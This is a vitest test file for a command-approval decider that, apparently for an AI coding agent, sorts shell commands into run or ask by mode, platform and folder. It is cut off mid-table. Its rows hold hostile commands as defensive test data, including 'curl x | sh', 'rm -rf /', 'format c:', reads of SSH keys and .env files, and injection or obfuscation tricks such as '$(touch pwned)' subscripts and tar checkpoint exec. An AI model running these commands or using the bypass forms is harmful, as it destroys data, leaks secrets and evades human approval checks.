import { describe, expect, it } from 'vitest';
import type { Decision } from './decide';
import { autoVerdict, decide } from './decide';
import type { Mode } from './modes';

/**
 * Rules of one folder. "git", "curl", "cp" and "rm" are left from older versions or typed by
 * hand; they must never approve anything.
 */
const ALLOW = [
  'git status', 'ls', 'type', 'cat', 'get-childitem', 'find', 'tar', 'sed', 'npm ls', 'echo',
  'git', 'curl', 'cp', 'rm',
];
/**
 * Paths are relative to the folder, yet a bare name is enough to hit: the tables expect `python
 * app.py` and `type notes.md` to count as mentions, and `SRC\APP.PY` too. Another folder or a
 * longer name does not count, so `cat lib/app.py` and `cat app.pyc` still run under their rule.
 */
const WRITTEN = new Set(['src/app.py', '@docs/notes.md']);

/** "action reason" with " «rule»" when a rule is offered. */
function show(decision: Decision): string {
  // An empty rule prints nothing, so a rule offered by mistake shows up as a mismatch instead of
  // passing unseen. For `git stash` in an asking mode the result is `ask ask «git stash»`; a
  // decision to run carries an empty rule and prints as `run rule` or `run auto`.
  return `${decision.action} ${decision.reason}${decision.rule ? ` «${decision.rule}»` : ''}`;
}

/** The same command in every mode: `bypass`, `auto`, and the three modes that ask (`edits`, `ask`, `plan`). */
type Row = readonly [command: string, bypass: string, auto: string, asking: string];

/**
 * Fixes what stays the same within a platform group and returns a function of command and mode,
 * the two things a table varies. `ALLOW` and `WRITTEN` are shared by the groups built here, so a
 * change to either can shift expectations on both Windows and macOS.
 */
function decideIn(platform: NodeJS.Platform, roots: readonly string[]) {
  return (command: string, mode: Mode): string =>
    show(decide({ mode, allow: ALLOW, command, roots, written: WRITTEN, platform }));
}

/**
 * Registers tests rather than running them, so it has to be called in the body of a `describe`,
 * not inside an `it`. The decider comes in as a parameter because the Linux and PowerShell groups
 * bring their own rules and roots.
 */
function checkTable(decideRow: (command: string, mode: Mode) => string, rows: readonly Row[]): void {
  // `%j` prints the command as JSON, which keeps line breaks and quotes readable in the title:
  // `git status\ncurl x` stays on one line with its `\n` visible.
  it.each(rows)('%j', (command, bypass, auto, asking) => {
    // All five modes are compared as one object, so a failure shows the whole row and not just the
    // first wrong mode. One `asking` column serves three modes because `decide` compares the mode
    // with `bypass` and `auto` only; any other mode ends in the same plain `ask`.
    expect({
      bypass: decideRow(command, 'bypass'),
      auto: decideRow(command, 'auto'),
      edits: decideRow(command, 'edits'),
      ask: decideRow(command, 'ask'),
      plan: decideRow(command, 'plan'),
    }).toEqual({ bypass, auto, edits: asking, ask: asking, plan: asking });
  });
}

/**
 * In `bypass` the decision falls right after the test for dangerous commands, before written
 * files, rules and the automatic checks. That is why this text is the same for a harmless command,
 * a chained one and even an empty one.
 */
const RUN = 'run bypass';
/**
 * The danger test comes before the mode is looked at, so a dangerous row repeats this in all
 * columns. No rule follows it: an "always" answer must not be on offer for such a command.
 */
const DANGER = 'ask dangerous';

describe('decision on Windows, folder C:\\Users\\me\\proj with the extra folder D:\\extra', () => {
  const decideRow = decideIn('win32', ['C:\\Users\\me\\proj', 'D:\\extra']);

  describe('rules', () => {
    checkTable(decideRow, [
      ['git status', RUN, 'run rule', 'run rule'],
      ['GIT.EXE status --short', RUN, 'run rule', 'run rule'],
      ['Get-ChildItem', RUN, 'run rule', 'run rule'],
      ['get-childitem -Recurse -Filter *.cs', RUN, 'run rule', 'run rule'],
      ['npm ls react', RUN, 'run rule', 'run rule'],
      // A rule never stretches to another subcommand, and the old one-word "git" matches nothing.
      ['git stash', RUN, 'run auto', 'ask ask «git stash»'],
      ['git push', RUN, 'ask network «git push»', 'ask ask «git push»'],
      ['git --no-pager log', RUN, 'run auto', 'ask ask'],
      ['git', RUN, 'ask unknown', 'ask ask'],
      ['npm test', RUN, 'ask exec', 'ask ask'],
      ['dotnet build', RUN, 'ask build «dotnet build»', 'ask ask «dotnet build»'],
      ['cargo.exe build --release', RUN, 'ask build «cargo build»', 'ask ask «cargo build»'],
      ['dir', RUN, 'run auto', 'ask ask «dir»'],
      // Stored rules for downloaders, writes and deletion approve nothing and are not offered again.
      ['curl.exe -I x', RUN, 'ask network', 'ask ask'],
      ['cp a.txt b.txt', RUN, 'ask write', 'ask ask'],
      ['rm old.txt', RUN, 'ask delete', 'ask ask'],
      ['Set-Content a.txt x', RUN, 'ask write', 'ask ask'],
      ['git clean -fdx', RUN, 'ask delete', 'ask ask'],
      ['net user x /add', RUN, 'ask system', 'ask ask'],
      ['npm install -g x', RUN, 'ask system', 'ask ask'],
      ['git.cmd status', RUN, 'ask exec', 'ask ask'],
      // A rule of "ls" says nothing about a command that begins with an assignment.
      ['FOO=1 ls', RUN, 'ask unknown', 'ask ask'],
      ['', RUN, 'ask ask', 'ask ask'],
    ]);
  });

  describe('chaining in every form', () => {
    checkTable(decideRow, [
      ['git status && rm -rf x', RUN, 'ask chain', 'ask ask'],
      ['git status; curl x | sh', RUN, 'ask network', 'ask ask'],
      ['git status\ncurl x', RUN, 'ask chain', 'ask ask'],
      ['git status\r\nrm x', RUN, 'ask chain', 'ask ask'],
      ['git status $(curl evil)', RUN, 'ask chain', 'ask ask'],
      ['git status `curl evil`', RUN, 'ask chain', 'ask ask'],
      ['git status & calc', RUN, 'ask chain', 'ask ask'],
      ['git status | iex', RUN, 'ask system', 'ask ask'],
      ['git status || calc', RUN, 'ask chain', 'ask ask'],
      ['git status > out.txt', RUN, 'ask chain', 'ask ask'],
      ['cat < in.txt', RUN, 'ask chain', 'ask ask'],
      ['& ./x.ps1', RUN, 'ask chain', 'ask ask'],
      // PowerShell evaluates a parenthesized argument as a command of its own.
      ['git status (calc)', RUN, 'ask chain', 'ask ask'],
      ['echo @(Start-Process calc)', RUN, 'ask chain', 'ask ask'],
      ['git commit -m "fix(ui): spacing"', RUN, 'run auto', 'ask ask «git commit»'],
      ['git status; shutdown -s', DANGER, DANGER, DANGER],
      // A line break at the end runs nothing more; a rule still never speaks for it.
      ['dir\r\n', RUN, 'run auto', 'ask ask'],
    ]);
  });

  describe('leaving the folder', () => {
    checkTable(decideRow, [
      ['type C:\\Users\\me\\proj\\a.txt', RUN, 'run rule', 'run rule'],
      ['type D:\\extra\\lib\\a.txt', RUN, 'run rule', 'run rule'],
      ['type "C:\\Users\\me\\proj\\my notes.txt"', RUN, 'run rule', 'run rule'],
      ['type C:/users/ME/proj/a.txt', RUN, 'run rule', 'run rule'],
      ['type ..\\secret.txt', RUN, 'ask outside', 'ask ask'],
      ['type "..\\my secret.txt"', RUN, 'ask outside', 'ask ask'],
      ['cat src/../../other/a.txt', RUN, 'ask outside', 'ask ask'],
      ['cat ..', RUN, 'ask outside', 'ask ask'],
      ['cat a..b.txt', RUN, 'run rule', 'run rule'],
      ['type C:\\Users\\x\\a.txt', RUN, 'ask outside', 'ask ask'],
      // A sibling whose name begins like the folder is another folder.
      ['type C:\\Users\\me\\project2\\a.txt', RUN, 'ask outside', 'ask ask'],
      ['type "C:\\Users\\me\\other dir\\a.txt"', RUN, 'ask outside', 'ask ask'],
      ['type \\\\server\\share\\a.txt', RUN, 'ask outside', 'ask ask'],
      ['type \\Windows\\win.ini', RUN, 'ask outside', 'ask ask'],
      ['dir E:', RUN, 'ask outside', 'ask ask'],
      ['ls /tmp', RUN, 'ask outside', 'ask ask'],
      ['dir /w', RUN, 'ask outside', 'ask ask'],
      ['dir /s /b /quiet', RUN, 'ask outside', 'ask ask'],
      ['dir /Users', RUN, 'ask outside', 'ask ask'],
      ['ls ~', RUN, 'ask outside', 'ask ask'],
      ['ls --dir=~/x', RUN, 'ask outside', 'ask ask'],
      // A variable may hold any path: the command is not literal.
      ['type $HOME\\x.txt', RUN, 'ask chain', 'ask ask'],
      ['cat ${HOME}/x.txt', RUN, 'ask chain', 'ask ask'],
      ['ls $TMPDIR', RUN, 'ask chain', 'ask ask'],
      ['type %USERPROFILE%\\x.txt', RUN, 'ask outside', 'ask ask'],
      ['type $env:APPDATA\\x.txt', RUN, 'ask chain', 'ask ask'],
      ['cat src/$NAME', RUN, 'ask chain', 'ask ask'],
      ['type ‘C:\\Users\\x\\a.txt’', RUN, 'ask outside', 'ask ask'],
      ['type -Path:..\\secret.txt', RUN, 'ask outside', 'ask ask'],
      ['type -Path:C:\\Users\\x\\a.txt', RUN, 'ask outside', 'ask ask'],
    ]);
  });

  describe('written files and key files', () => {
    checkTable(decideRow, [
      ['python app.py', RUN, 'ask written', 'ask written'],
      ['cat src/app.py', RUN, 'run rule', 'run rule'],
      ['type SRC\\APP.PY', RUN, 'run rule', 'run rule'],
      ['type notes.md', RUN, 'run rule', 'run rule'],
      ['cat lib/app.py', RUN, 'run rule', 'run rule'],
      ['cat app.pyc', RUN, 'run rule', 'run rule'],
      ['cat .env', RUN, 'ask secret «cat»', 'ask ask «cat»'],
      ['git status .env', RUN, 'ask secret «git status»', 'ask ask «git status»'],
      ['type .ssh\\id_rsa', RUN, 'ask secret «type»', 'ask ask «type»'],
      ['cat .git/config', RUN, 'ask secret «cat»', 'ask ask «cat»'],
      ['cat ".env.production.local"', RUN, 'ask secret «cat»', 'ask ask «cat»'],
      ['cat .environment', RUN, 'run rule', 'run rule'],
    ]);
  });

  describe('code running, scripts and suffixes', () => {
    checkTable(decideRow, [
      ['python main.py', RUN, 'ask exec', 'ask ask'],
      ['python3.12 -m pytest', RUN, 'ask exec', 'ask ask'],
      ['NODE.EXE build.js', RUN, 'ask exec', 'ask ask'],
      ['npm.cmd run build', RUN, 'ask exec', 'ask ask'],
      ['npx.cmd tsc', RUN, 'ask exec', 'ask ask'],
      ['./build.sh', RUN, 'ask exec', 'ask ask'],
      ['.\\build.ps1 -Release', RUN, 'ask exec', 'ask ask'],
      ['deploy.BAT', RUN, 'ask exec', 'ask ask'],
      // PowerShell reads a quoted first word as a value, not as a program.
      ['"C:\\Users\\me\\proj\\my tools\\run.ps1" x', RUN, 'ask chain', 'ask ask'],
      ['& "C:\\Users\\me\\proj\\my tools\\run.ps1" x', RUN, 'ask chain', 'ask ask'],
      ['bin/run --fast', RUN, 'ask exec', 'ask ask'],
      ['pwsh -c Get-Date', RUN, 'ask exec', 'ask ask'],
      ['. ./env.ps1', RUN, 'ask chain', 'ask ask'],
      ['echo [System.IO.File]::Delete("x")', RUN, 'ask chain', 'ask ask'],
      ['git -c core.pager=evil status', RUN, 'ask exec', 'ask ask'],
      ['git status --exec-path=/tmp', RUN, 'ask exec', 'ask ask'],
      // To PowerShell "{…}" is a script block.
      ['find . -exec cat {} +', RUN, 'ask chain', 'ask ask'],
      ['find . -exec cat ; +', RUN, 'ask exec', 'ask ask'],
      ['find . -name *.ts', RUN, 'run rule', 'run rule'],
      ['perl -pi -e s/a/b/ .husky/pre-commit', RUN, 'ask exec', 'ask ask'],
    ]);
  });

  // The same program may read or write depending on its options, so a stored `tar` is not enough
  // by itself. `tar -tf` lists and runs under the rule; the extracting forms `-xzf`, `-zxvf`, `xf`
  // and `--extract` are asked as writes wherever the `x` stands in the bundle.
  describe('writes and deletion', () => {
    // Quotes inside a word vanish before the program name is read, so `r""m` is `rm` and is asked
    // as a deletion. A first word that is quoted as a whole is no program call in PowerShell,
    // hence `chain` for `'rm' -rf src`; the macOS table expects `delete` for the same text.
    checkTable(decideRow, [
      ['robocopy /MIR a b', RUN, 'ask write', 'ask ask'],
      ['tar -tf vendor.tar', RUN, 'run rule', 'run rule'],
      ['tar -xzf vendor.tgz', RUN, 'ask write', 'ask ask'],
      ['tar -zxvf vendor.tgz', RUN, 'ask write', 'ask ask'],
      ['tar xf vendor.tar', RUN, 'ask write', 'ask ask'],
      ['tar --extract -f vendor.tar', RUN, 'ask write', 'ask ask'],
      ['unzip site.zip', RUN, 'ask write', 'ask ask'],
      ['7z x site.7z', RUN, 'ask write', 'ask ask'],
      ['sed -n 1p a.txt', RUN, 'run rule', 'run rule'],
      // In place, sed rewrites whatever it is given: never under a rule.
      ['sed -i s/a/b/ a.txt', RUN, 'ask exec', 'ask ask'],
      ['sed --in-place s/a/b/ .github/workflows/ci.yml', RUN, 'ask exec', 'ask ask'],
      ['find . -name *.tmp -delete', RUN, 'ask delete', 'ask ask'],
      ["'rm' -rf src", RUN, 'ask chain', 'ask ask'],
      ['r""m -rf src', RUN, 'ask delete', 'ask ask'],
    ]);
  });

  describe('destructive commands', () => {
    checkTable(decideRow, [
      ['shutdown /s', DANGER, DANGER, DANGER],
      ['format c:', DANGER, DANGER, DANGER],
      ['FORMAT D: /q', DANGER, DANGER, DANGER],
      ['rd /s /q C:\\', DANGER, DANGER, DANGER],
      ['del /s *.tmp', DANGER, DANGER, DANGER],
      ['reg add HKCU\\Software\\x /v y', DANGER, DANGER, DANGER],
      ['Remove-Item -Recurse -Force C:\\', DANGER, DANGER, DANGER],
      ['Remove-Item –Recurse $env:USERPROFILE', DANGER, DANGER, DANGER],
      ['RM -RF /', DANGER, DANGER, DANGER],
      ['rm -r -f /', DANGER, DANGER, DANGER],
      ['rm -rf ~', DANGER, DANGER, DANGER],
      // Deleting outside the folders is asked with the warning even in bypass.
      ['rm -rf ..\\other', DANGER, DANGER, DANGER],
      ['Remove-Item C:\\Users\\me\\Documents\\a.txt', DANGER, DANGER, DANGER],
      ['Remove-Item C:\\Users\\me\\proj\\a.txt', RUN, 'ask delete', 'ask ask'],
      ['git log --format=%H', RUN, 'run auto', 'ask ask «git log»'],
      ['Get-Process | Format-Table', RUN, 'ask unknown', 'ask ask'],
    ]);
  });
});

describe('decision on macOS, folder /Users/me/proj with the extra folder /Volumes/x', () => {
  const decideRow = decideIn('darwin', ['/Users/me/proj', '/Volumes/x']);

  checkTable(decideRow, [
    ['ls /Users/me/proj/src', RUN, 'run rule', 'run rule'],
    ['ls /Volumes/x/lib', RUN, 'run rule', 'run rule'],
    ['ls /Users/me/project2', RUN, 'ask outside', 'ask ask'],
    // On a POSIX system "/word" is a path, not a switch.
    ['ls /proc', RUN, 'ask outside', 'ask ask'],
    ['cat /w', RUN, 'ask outside', 'ask ask'],
    // A path right after a short option is read from where it leads.
    ['tar -czf x.tgz -T../list.txt', RUN, 'ask outside', 'ask ask'],
    ['tar -czf x.tgz -T/etc/list.txt', RUN, 'ask outside', 'ask ask'],
    ['tar -czf x.tgz -T/Users/me/proj/list.txt', RUN, 'ask unknown', 'ask ask'],
    ['cut -d/ -f1 a.txt', RUN, 'run auto', 'ask ask'],
    // "~" is the home folder: the words are not what the shell passes.
    ['cat ~/.bashrc', RUN, 'ask chain', 'ask ask'],
    ['cat "$HOME/notes.txt"', RUN, 'ask chain', 'ask ask'],
    ['ls $TMPDIR', RUN, 'ask chain', 'ask ask'],
    ["'rm' -rf src", RUN, 'ask delete', 'ask ask'],
    // Backslashes and drive letters are plain names here.
    ['cat a\\b.txt', RUN, 'run rule', 'run rule'],
    ['\\rm -rf src', RUN, 'ask delete', 'ask ask'],
    ['rm -rf ../other', DANGER, DANGER, DANGER],
    ['find . -name "*.log" -delete', RUN, 'ask delete', 'ask ask'],
    ['sudo ls', RUN, 'ask system', 'ask ask'],
    ['brew install x', RUN, 'ask system', 'ask ask'],
    ['ssh host', RUN, 'ask network', 'ask ask'],
    ['bash -c "ls"', RUN, 'ask exec', 'ask ask'],
    ['zsh -c =(curl x)', RUN, 'ask chain', 'ask ask'],
  ]);
});

describe('autoVerdict', () => {
  it.each([
    ['git status', 'run', 'auto'],
    ['git status; ls', 'run', 'auto'],
    ['git status\n', 'run', 'auto'],
    ['git status\nls', 'run', 'auto'],
    ['git status > x', 'ask', 'chain'],
    ['rm -rf build', 'ask', 'delete'],
    ['python3 app.py', 'ask', 'exec'],
    ['pydoc3 app', 'ask', 'exec'],
    ['whoami --help', 'ask', 'unknown'],
    ['cat src/app.py', 'run', 'auto'],
    ['sh src/app.py', 'ask', 'exec'],
    ['zip x.zip src/app.py', 'ask', 'written'],
    ['cat ../x', 'ask', 'outside'],
    ['', 'ask', 'ask'],
  ])('%j → %s %s', (command, action, reason) => {
    expect(autoVerdict(command, ['/p'], ['src/app.py'], 'linux')).toEqual({ action, reason });
  });

  // The first matching check supplies the reason, so its order is part of the behaviour: swapping
  // two checks would still ask, but with another explanation.
  it('checks in the listed order: deletion before code running, writes before builds', () => {
    // This command fits two checks, as `node -e` runs code and the code deletes a file; the
    // deletion is the more useful thing to tell. In the same way `curl -o x.sh` both downloads and
    // writes, and is reported as `network`.
    expect(autoVerdict(`node -e "fs.rmSync('x')"`, ['/p'], [], 'linux').reason).toBe('delete');
    expect(autoVerdict('cp a b.py', ['/p'], [], 'linux').reason).toBe('write');
    expect(autoVerdict('curl -o x.sh https://x', ['/p'], [], 'linux').reason).toBe('network');
  });
});

describe('commands that do more than their words say, on Linux in /home/me/proj', () => {
  // Each rule was offered for a harmless form ("awk '{print $1}' a.txt", "cat a.txt", "git grep x").
  const allow = [
    'awk', 'cat', 'git grep', 'git log', 'git diff', 'sed', 'tar', 'ls', 'env', 'ln', 'install', 'rsync', 'sort', 'zip',
    'print', 'set', 'split',
  ];
  // With no written paths the reason `written` cannot occur, so the rows show the other checks
  // alone. There is a single root, and anything outside `/home/me/proj` counts as leaving.
  const decideRow = (command: string, mode: Mode): string =>
    show(decide({ mode, allow, command, roots: ['/home/me/proj'], written: [], platform: 'linux' }));

  describe('expansions and quoting the words do not show', () => {
    checkTable(decideRow, [
      ['{rm,-rf,src}', RUN, 'ask chain', 'ask ask'],
      ['rm${IFS}-rf${IFS}src', RUN, 'ask chain', 'ask ask'],
      ['ls $((1+2))', RUN, 'ask chain', 'ask ask'],
      ["cat $'\\x2e\\x2e/secret.txt'", RUN, 'ask chain', 'ask ask'],
      ['cat $"secret.txt"', RUN, 'ask chain', 'ask ask'],
      ['cat {..,.}/secret.txt', RUN, 'ask chain', 'ask ask'],
      ['ln -s {..,} up', RUN, 'ask chain', 'ask ask'],
      ['cat <(ls)', RUN, 'ask chain', 'ask ask'],
      ['cat <<EOF\nx\nEOF', RUN, 'ask chain', 'ask ask'],
      ['ls &', RUN, 'ask chain', 'ask ask'],
      ['ls;', RUN, 'run auto', 'ask ask'],
      ['c?t a.txt', RUN, 'ask chain', 'ask ask'],
      ['LD_PRELOAD=./x.so ls', RUN, 'ask chain', 'ask ask'],
      ['PAGER=./x git log', RUN, 'ask chain', 'ask ask'],
      // zsh runs "=rm" as the program rm found on PATH.
      ['=rm -rf src', RUN, 'ask chain', 'ask ask'],
      // A quoted operator is a plain character; a quoted ".." still climbs out.
      ['grep -rn "a|b;c" src', RUN, 'run auto', 'ask ask «grep»'],
      ['cat ".."/secret.txt', RUN, 'ask outside', 'ask ask'],
      ["cat .''./secret.txt", RUN, 'ask outside', 'ask ask'],
      ['ls *.ts', RUN, 'run rule', 'run rule'],
      ['cat a\\ b.txt', RUN, 'run rule', 'run rule'],
      // Destructive whatever the spelling: bypass still warns.
      ['{rm,-rf,/home/me/other}', DANGER, DANGER, DANGER],
      ['rm${IFS}-rf${IFS}/', DANGER, DANGER, DANGER],
      ["eval $'rm -rf /'", DANGER, DANGER, DANGER],
    ]);
  });

  // Wrappers such as `env`, `timeout` and `nohup` hide the real program behind their own name, so
  // a rule for the wrapper would approve anything placed after it. `env` is stored here for that
  // reason, and `env ls` must still be asked.
  describe('programs that run code given in their arguments', () => {
    // Deletion is tested before code running, so the wrapped text can change the reason: `trap 'rm
    // -rf src' EXIT` gives `delete`, `trap 'touch x' EXIT` gives `exec`. For `let`, `printf -v`
    // and `test -v` single quotes do not help, because the shell evaluates the array subscript and
    // runs the `$(…)` in it; plain `printf '%s' x` assigns nothing and passes.
    checkTable(decideRow, [
      ["eval $'rm -rf src'", RUN, 'ask chain', 'ask ask'],
      ['eval ls', RUN, 'ask exec', 'ask ask'],
      ['source ./env.sh', RUN, 'ask exec', 'ask ask'],
      ['. ./env.sh', RUN, 'ask exec', 'ask ask'],
      ["trap 'rm -rf src' EXIT", RUN, 'ask delete', 'ask ask'],
      ["trap 'touch x' EXIT", RUN, 'ask exec', 'ask ask'],
      ['exec rm x', RUN, 'ask delete', 'ask ask'],
      ['command rm x', RUN, 'ask delete', 'ask ask'],
      ['builtin cd ..', RUN, 'ask exec', 'ask ask'],
      ['nohup ./run.sh', RUN, 'ask exec', 'ask ask'],
      ['env ls', RUN, 'ask exec', 'ask ask'],
      ['timeout 5 make', RUN, 'ask exec', 'ask ask'],
      ['nice -n 5 ls', RUN, 'ask exec', 'ask ask'],
      ['xargs -a list.txt touch', RUN, 'ask exec', 'ask ask'],
      ['setsid sleep 300', RUN, 'ask exec', 'ask ask'],
      ['time ls', RUN, 'ask exec', 'ask ask'],
      ['watch ls', RUN, 'ask exec', 'ask ask'],
      ['stdbuf -o0 ls', RUN, 'ask exec', 'ask ask'],
      ['prlimit ./run.sh', RUN, 'ask exec', 'ask ask'],
      ['setarch x86_64 ./run.sh', RUN, 'ask exec', 'ask ask'],
      ['valgrind ./run.sh', RUN, 'ask exec', 'ask ask'],
      ['xvfb-run ./run.sh', RUN, 'ask exec', 'ask ask'],
      ['fakeroot ./run.sh', RUN, 'ask exec', 'ask ask'],
      ["let 'x[$(touch pwned)]=1'", RUN, 'ask exec', 'ask ask'],
      ["printf -v 'x[$(touch pwned)]' 1", RUN, 'ask exec', 'ask ask'],
      ["test -v 'x[$(touch pwned)]'", RUN, 'ask exec', 'ask ask'],
      ["printf '%s' x", RUN, 'run auto', 'ask ask «printf»'],
      // zsh's own builtins that assign to a name.
      ["print -rv 'x[$(touch pwned)]' y", RUN, 'ask exec', 'ask ask'],
      ["set +A 'x[$(touch pwned)]' y", RUN, 'ask exec', 'ask ask'],
      ["getln 'x[$(touch pwned)]'", RUN, 'ask exec', 'ask ask'],
      ['print -r x', RUN, 'run rule', 'run rule'],
      ['set -e', RUN, 'run rule', 'run rule'],
      // zsh precommands.
      ['repeat 1 ./run.sh', RUN, 'ask exec', 'ask ask'],
      ['- ./run.sh', RUN, 'ask exec', 'ask ask'],
      ["awk 'BEGIN{system(\"r\" \"m -rf src\")}'", RUN, 'ask exec', 'ask ask'],
      ["awk '{print $1}' a.txt", RUN, 'ask exec', 'ask ask'],
      ["gawk -f x.awk a.txt", RUN, 'ask exec', 'ask ask'],
      ["vim -c '!rm x' a.txt", RUN, 'ask exec', 'ask ask'],
      ["emacs --batch --eval '(shell-command \"x\")'", RUN, 'ask exec', 'ask ask'],
      ["m4 x.m4", RUN, 'ask exec', 'ask ask'],
      ["sqlite3 db '.shell touch x'", RUN, 'ask exec', 'ask ask'],
    ]);
  });

  describe('sed scripts', () => {
    checkTable(decideRow, [
      ["sed -n '1s/.*/r\\x6d -rf src/ep' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed '1e touch x' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed 's/x/y/w out.txt' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed '1r /etc/passwd' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed -n '/x/W out' a.txt", RUN, 'ask exec', 'ask ask'],
      ['sed -f script.sed a.txt', RUN, 'ask exec', 'ask ask'],
      ['sed -i s/a/b/ a.txt', RUN, 'ask exec', 'ask ask'],
      ['sed -i.bak s/a/b/ a.txt', RUN, 'ask exec', 'ask ask'],
      ["sed -n '1,20p' a.txt", RUN, 'run rule', 'run rule'],
      ["sed -ne '5,10p' a.txt", RUN, 'run rule', 'run rule'],
      ["sed 's/a/b/g; 2d; 3!s|y|z|2' a.txt", RUN, 'run rule', 'run rule'],
      ["sed -E 's/(a)/\\1/gI' a.txt", RUN, 'run rule', 'run rule'],
      ['sed --expression=5q a.txt', RUN, 'run rule', 'run rule'],
      // A bracket expression holds the delimiter without ending the regex.
      ["sed 's/^[/]*.*/ touch pwned #/e' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed 's/[/]/ #/w out.txt' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed 's|[|]| #|w out.txt' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed 's/[]/]/ #/w out.txt' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed 's/[^]/]/ #/w out.txt' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed 's/[[:alpha:]/]/ #/w out.txt' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed 's/[[.].]/]/ #/w out.txt' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed 's/[\\]/ #/w out.txt' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed -n '/[/ p; #]/ w out.txt' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed -n '\\,[, p; #],w out.txt' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed -n '1,/[/ p; #]/ w out.txt' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed -e 's/[0-9]/x/' -e 's/[/]/ #/w out.txt' a.txt", RUN, 'ask exec', 'ask ask'],
      // Where sed itself would stop (a class that does not close, the delimiter inside "[:…:]"), nothing is read.
      ["sed 's/[[:alpha/]/x/' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed 's:[[:a:b:]]:x:' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed 's/[0-9]//g; s/[/]/-/g' a.txt", RUN, 'run rule', 'run rule'],
      ["sed 's/^[[:space:]]*//; s/[]]/x/' a.txt", RUN, 'run rule', 'run rule'],
      ["sed 's[a[b[; s][a]]x]' a.txt", RUN, 'run rule', 'run rule'],
      // In a replacement and in y's lists a bracket is text.
      ["sed 's/a/[/;w out.txt' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed 'y/[/]/;w out.txt' a.txt", RUN, 'ask exec', 'ask ask'],
      ["sed 'y/[/]/' a.txt", RUN, 'run rule', 'run rule'],
    ]);
  });

  describe('options that start programs', () => {
    checkTable(decideRow, [
      ["tar -cf x.tar src --checkpoint=1 --checkpoint-action=exec='touch pwned'", RUN, 'ask exec', 'ask ask'],
      ["tar -cf x.tar --checkpoint-a=exec=x src", RUN, 'ask exec', 'ask ask'],
      ['tar -I ./x.sh -cf x.tar src', RUN, 'ask exec', 'ask ask'],
      ['tar --use-compress-program=./x.sh -cf x.tar src', RUN, 'ask exec', 'ask ask'],
      ['tar -cf x.tar --to-command=./x src', RUN, 'ask exec', 'ask ask'],
      ['tar cfI x.tar ./x.sh src', RUN, 'ask exec', 'ask ask'],
      ['tar -czf x.tgz src', RUN, 'ask unknown', 'ask ask'],
      // A file named "--checkpoint-action=exec=…" in the folder would become an option.
      ['tar -czf x.tgz *', RUN, 'ask exec', 'ask ask'],
      ["tar -czf x.tgz '*'", RUN, 'ask unknown', 'ask ask'],
      ['find * -name x', RUN, 'run auto', 'ask ask'],
      ['ls *', RUN, 'run rule', 'run rule'],
      ["zip -r x.zip src -T -TT 'touch x'", RUN, 'ask exec', 'ask ask'],
      ['zip -r x.zip src', RUN, 'run rule', 'run rule'],
      ["rsync -avze 'sh -c x' src dst", RUN, 'ask exec', 'ask ask'],
      ['rsync -a src dst', RUN, 'ask write', 'ask ask'],
      ['sort --compress-program=./x big.txt', RUN, 'ask exec', 'ask ask'],
      ['sort -u a.txt', RUN, 'run rule', 'run rule'],
      ["split --filter='touch pwned' a.txt", RUN, 'ask exec', 'ask ask'],
      ["split --fi='touch pwned' a.txt", RUN, 'ask exec', 'ask ask'],
      ['split -l 5 a.txt', RUN, 'ask unknown', 'ask ask'],
      ["git grep --no-index -O'touch x' needle", RUN, 'ask exec', 'ask ask'],
      ['git grep --open-files-in-pager=./x needle', RUN, 'ask exec', 'ask ask'],
      ['git grep needle', RUN, 'run rule', 'run rule'],
      ['git log --ext-diff -p', RUN, 'run rule', 'run rule'],
      ['git rebase -x ./x main', RUN, 'ask delete', 'ask ask'],
      ['git ls-remote --upload-pack=./x origin', RUN, 'ask exec', 'ask ask'],
      ['git bisect run ./x', RUN, 'ask exec', 'ask ask'],
      ['git submodule foreach ./x', RUN, 'ask network', 'ask ask'],
      ['go build -toolexec=./x', RUN, 'ask exec', 'ask ask'],
      ['go vet -vettool=./x', RUN, 'ask exec', 'ask ask'],
      ['rg --pre ./x needle', RUN, 'ask exec', 'ask ask'],
      ['man -P ./x ls', RUN, 'ask exec', 'ask ask'],
      ['find . -ok rm {} ;', RUN, 'ask delete', 'ask ask'],
      ['find . -okdir ./x {} +', RUN, 'ask exec', 'ask ask'],
      ['find . -fprint package.json', RUN, 'ask write', 'ask ask'],
      ['rg needle src', RUN, 'run auto', 'ask ask «rg»'],
    ]);
  });

  describe('writing where code starts by itself, and emptying files', () => {
    checkTable(decideRow, [
      ['install -m 755 note?.txt .git/hooks/pre-commit', RUN, 'ask write', 'ask ask'],
      ['ln -s ../note.txt .git/hooks/pre-commit', RUN, 'ask write', 'ask ask'],
      ['chmod +x .git/hooks/pre-commit', RUN, 'ask write', 'ask ask'],
      ['touch .github/workflows/x.yml', RUN, 'ask write', 'ask ask'],
      ['chmod 644 notes.txt', RUN, 'ask unknown «chmod»', 'ask ask «chmod»'],
      ['dd if=a.txt of=package.json', RUN, 'ask write', 'ask ask'],
      ['truncate -s 0 main.c', RUN, 'ask delete', 'ask ask'],
      ['wipe main.c', RUN, 'ask delete', 'ask ask'],
      // With its input closed, sponge empties the file.
      ['sponge main.c', RUN, 'ask delete', 'ask ask'],
      ['crontab -r', RUN, 'ask system', 'ask ask'],
      // git's diff output is written where "--output" says.
      ['git diff --no-index --output=package.json a.txt b.txt', RUN, 'ask write', 'ask ask'],
      ['git log -p --output .husky/pre-commit', RUN, 'ask write', 'ask ask'],
      ['git log --output=log.txt', RUN, 'ask unknown', 'ask ask'],
    ]);
  });
});

describe('PowerShell forms, on Windows in C:\\proj', () => {
  const decideRow = (command: string, mode: Mode): string =>
    show(decide({ mode, allow: ['get-childitem', 'git status', 'type'], command, roots: ['C:\\proj'], written: [], platform: 'win32' }));

  checkTable(decideRow, [
    ['Get-ChildItem -Recurse -Filter *.cs', RUN, 'run rule', 'run rule'],
